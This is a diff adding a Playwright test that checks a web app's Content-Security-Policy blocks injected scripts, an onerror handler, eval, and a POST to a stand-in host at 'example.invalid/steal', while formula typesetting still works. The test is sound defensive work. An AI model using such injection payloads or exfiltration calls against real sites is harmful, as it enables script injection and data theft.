@@ -52,3 +52,54 @@ test('the sign-in view draws from the start script alone; a sign-in made while t
   await expect(page.getByTestId('header-bar')).toBeVisible();
   await app.shot('signed-in-after-late-chunk');
 });
+
+test('the page locks itself down: no injected script runs, no request leaves for another host, and formulas still typeset', async ({ app }) => {
+  const { page } = app;
+  const violations: string[] = [];
+  await page.exposeFunction('reportViolation', (v: string) => violations.push(v));
+  await page.addInitScript(() =>
+    document.addEventListener('securitypolicyviolation', (e) =>
+      (window as unknown as { reportViolation(v: string): void }).reportViolation(`${e.effectiveDirective} ${e.blockedURI}`),
+    ),
+  );
+  await app.open('01711111111');
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toMatch(/script-src 'self' 'sha256-/);
+  expect(policy).not.toMatch(/unsafe-eval|script-src[^;]*unsafe-inline/);
+  expect(policy).toMatch(/object-src 'none'/);
+  expect(policy).toMatch(/base-uri 'none'/);
+
+  // What markup that slipped past the sanitiser could try.
+  const tried = await page.evaluate(async () => {
+    const w = window as unknown as { injected?: number };
+    const s = document.createElement('script');
+    s.textContent = 'window.injected = 1';
+    document.body.appendChild(s);
+    const img = document.createElement('img');
+    img.setAttribute('onerror', 'window.injected = 2');
+    img.src = 'data:,x';
+    document.body.appendChild(img);
+    await new Promise((r) => setTimeout(r, 100));
+    let evaluated = true;
+    try {
+      // eslint-disable-next-line no-eval
+      (0, eval)('1');
+    } catch {
+      evaluated = false;
+    }
+    const sent = await fetch('https://example.invalid/steal', { method: 'POST', body: 'x' }).then(
+      () => true,
+      () => false,
+    );
+    return { injected: w.injected ?? 0, evaluated, sent };
+  });
+  expect(tried).toEqual({ injected: 0, evaluated: false, sent: false });
+  await expect.poll(() => violations.filter((v) => v.startsWith('connect-src https://example.invalid')).length).toBeGreaterThan(0);
+
+  // The typesetter's own inline scripts are let through by their hashes.
+  violations.length = 0;
+  await page.getByTestId('exam-group-1').click();
+  await page.getByText('বিসিএস লিখিত প্রস্তুতি', { exact: true }).click();
+  await expect(page.locator('[data-testid="formula-view"] mjx-container').first()).toBeVisible();
+  expect(violations).toEqual([]);
+});
